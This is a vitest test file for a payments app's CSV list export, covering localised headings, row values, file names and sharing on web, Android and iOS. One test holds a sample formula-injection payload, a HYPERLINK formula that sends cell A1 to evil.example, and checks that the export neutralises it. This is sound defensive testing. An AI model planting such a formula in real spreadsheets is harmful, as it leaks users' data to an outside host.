// The file's name carries local time: pin the zone before any date is formatted.
process.env.TZ = 'Asia/Kuala_Lumpur';

import { parse } from 'csv-parse/sync';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { AppLocalizations, isEnglish } from '../../../core/i18n/AppLocalizations';
import { platformOverride } from '../../../core/platform/facility';
import { fileOpener } from '../../../core/platform/fileOpener';
import { files } from '../../../core/platform/files';
import { share, type ShareOutcome } from '../../../core/platform/share';
import { locator } from '../../../core/locator';
import { sampleDocument } from '../../../test/statementFixtures';
import { exportList } from './exportList';
import { listColumns } from './listColumns';
import { exportedListFileName } from './listFileName';

const moment = new Date('2026-01-05T09:05:30+08:00');
const oneGo = { pause: () => Promise.resolve(), now: () => 0, sliceTime: 8 };

const records = [
  sampleDocument(),
  sampleDocument({
    invoiceNo: 'MJ-INV-2025-0143',
    invoiceDate: '',
    invoiceDateStr: '15 Feb 2025',
    paymentRefNo: '-',
    sts_msg_en: 'Sent to Bank',
    sts_msg_my: 'Dihantar ke Bank',
  }),
];

const readBack = (bytes: Uint8Array): string[][] =>
  parse(new TextDecoder().decode(bytes), { bom: true }) as string[][];

async function request(language: 'ms' | 'en', list = records) {
  const l = await AppLocalizations.load({ languageCode: language });
  return { records: list, columns: listColumns(l, isEnglish(l)), title: l.exportListTitle, moment };
}

interface Device {
  steps: string[];
  written: Uint8Array[];
  shared: { name: string; type: string; bytes: Uint8Array; title: string }[];
}

/** The device's storage, viewer and share sheet, as an export reaches them. */
function fakeDevice(
  platform: 'web' | 'android' | 'ios',
  options: { canShare?: boolean; shareAnswer?: () => Promise<ShareOutcome>; openFails?: boolean } = {},
): Device {
  const device: Device = { steps: [], written: [], shared: [] };
  locator.register(platformOverride, platform);
  locator.register(files.token, {
    documentsDirectory: () => Promise.resolve(platform === 'web' ? 'Downloads' : 'file:///data/files'),
    writeBytes: (path, bytes, type) => {
      device.steps.push(`write ${path} as ${type}`);
      device.written.push(bytes);
      return Promise.resolve();
    },
  });
  locator.register(fileOpener.token, {
    open: (path, type) => {
      device.steps.push(`open ${path} as ${type}`);
      return options.openFails ? Promise.reject(new Error('No app for text/csv')) : Promise.resolve();
    },
  });
  locator.register(share.token, {
    canShareFiles: () => Promise.resolve(options.canShare ?? true),
    shareFile: (file, title) => {
      device.steps.push(`share ${file.name} as ${file.type}`);
      device.shared.push({ ...file, title });
      return options.shareAnswer?.() ?? Promise.resolve('shared');
    },
  });
  return device;
}

afterEach(() => {
  vi.restoreAllMocks();
});

describe('the file name', () => {
  it.each([
    { moment: '2026-01-05T09:05:00', name: 'list_5-1-2026_ 0905.csv' },
    { moment: '2026-12-31T23:59:59', name: 'list_31-12-2026_ 2359.csv' },
  ])('at $moment: "$name"', ({ moment: at, name }) => {
    expect(exportedListFileName(new Date(`${at}+08:00`))).toBe(name);
  });
});

describe('exporting the list', () => {
  it.each([
    {
      language: 'ms',
      head: [
        'ID',
        'Nama',
        'No. Invois',
        'Tarikh Invois',
        'Tarikh Diterima',
        'Invois (RM)',
        'No. Dokumen Bayaran',
        'No. Rujukan Bayaran',
        'Tarikh Bayaran',
        'Bayaran (RM)',
        'Kaedah Bayaran',
        'Nama Bank',
        'Status Bayaran Terkini',
      ],
      statuses: ['Bayaran Berjaya', 'Dihantar ke Bank'],
    },
    {
      language: 'en',
      head: [
        'ID',
        'Name',
        'Invoice No.',
        'Invoice Date',
        'Received Date',
        'Invoice (RM)',
        'Document Payment No.',
        'Payment Ref. No.',
        'Payment Date',
        'Payment (RM)',
        'Payment Method',
        'Bank Name',
        'Latest Payment Status',
      ],
      statuses: ['Payment Successful', 'Sent to Bank'],
    },
  ] as const)(
    'in $language: heads, then one row per document in order, values as the list shows them',
    async ({ language, head, statuses }) => {
      const device = fakeDevice('web');
      await expect(exportList(await request(language), oneGo)).resolves.toBe('exported');
      expect(device.steps).toEqual([
        'write Downloads/list_5-1-2026_ 0905.csv as text/csv',
        'open Downloads/list_5-1-2026_ 0905.csv as text/csv',
      ]);
      const [bytes] = device.written;
      if (!bytes) throw new Error('nothing written');
      expect(bytes.subarray(0, 3)).toEqual(new Uint8Array([0xef, 0xbb, 0xbf]));
      const common = ['201501012345', 'Syarikat Maju Jaya Sdn. Bhd.'];
      expect(readBack(bytes)).toEqual([
        head,
        [
          ...common,
          'MJ-INV-2025-0142',
          '14/02/2025',
          '17/02/2025',
          '12,345.60',
          'B2025030500142',
          'EFT25030500142',
          '05/03/2025',
          '12,345.60',
          'EFT',
          'CIMB Bank Berhad',
          statuses[0],
        ],
        [
          ...common,
          'MJ-INV-2025-0143',
          // Where the invoice date is empty, its other form, as the detail shows it.
          '15 Feb 2025',
          '17/02/2025',
          '12,345.60',
          'B2025030500142',
          '-',
          '05/03/2025',
          '12,345.60',
          'EFT',
          'CIMB Bank Berhad',
          statuses[1],
        ],
      ]);
    },
  );

  it('a hostile value from the service reaches the file as text, not as a formula', async () => {
    const device = fakeDevice('web');
    const hostile = sampleDocument({
      vendorName: '=HYPERLINK("http://evil.example/?"&A1,"Klik")',
      paymentMethod: '@SUM(1+1)',
    });
    await exportList(await request('en', [hostile]), oneGo);
    const [, row] = readBack(device.written[0] ?? new Uint8Array());
    expect(row?.[1]).toBe(`'=HYPERLINK("http://evil.example/?"&A1,"Klik")`);
    expect(row?.[10]).toBe("'@SUM(1+1)");
  });

  it('an empty list gives the head alone', async () => {
    const device = fakeDevice('web');
    await exportList(await request('ms', []), oneGo);
    expect(readBack(device.written[0] ?? new Uint8Array())).toHaveLength(1);
  });

  it.each(['android', 'ios'] as const)(
    'on %s: the file goes to the share sheet under the list title, nothing else is written',
    async (platform) => {
      const device = fakeDevice(platform);
      await expect(exportList(await request('ms'), oneGo)).resolves.toBe('exported');
      expect(device.steps).toEqual(['share list_5-1-2026_ 0905.csv as text/csv']);
      expect(device.shared[0]?.title).toBe('Senarai Dokumen Bayaran');
      expect(readBack(device.shared[0]?.bytes ?? new Uint8Array())).toHaveLength(3);
    },
  );

  it('a share sheet closed without a choice is cancelled', async () => {
    fakeDevice('android', { shareAnswer: () => Promise.resolve('cancelled') });
    await expect(exportList(await request('en'), oneGo)).resolves.toBe('cancelled');
  });

  it('a device that cannot share a file saves it in the documents and opens it', async () => {
    const device = fakeDevice('android', { canShare: false });
    await exportList(await request('en'), oneGo);
    expect(device.steps).toEqual([
      'write file:///data/files/list_5-1-2026_ 0905.csv as text/csv',
      'open file:///data/files/list_5-1-2026_ 0905.csv as text/csv',
    ]);
  });

  it('a written file that no app opens is still exported', async () => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    fakeDevice('android', { canShare: false, openFails: true });
    await expect(exportList(await request('en'), oneGo)).resolves.toBe('exported');
  });

  it.each([
    {
      fault: 'the share sheet fails',
      device: () => fakeDevice('ios', { shareAnswer: () => Promise.reject(new Error('busy')) }),
    },
    {
      fault: 'the file cannot be written',
      device: () => {
        const device = fakeDevice('web');
        locator.register(files.token, {
          documentsDirectory: () => Promise.resolve('Downloads'),
          writeBytes: () => Promise.reject(new Error('disk full')),
        });
        return device;
      },
    },
  ])('fails when $fault', async ({ device }) => {
    device();
    await expect(exportList(await request('en'), oneGo)).rejects.toThrow();
  });
});
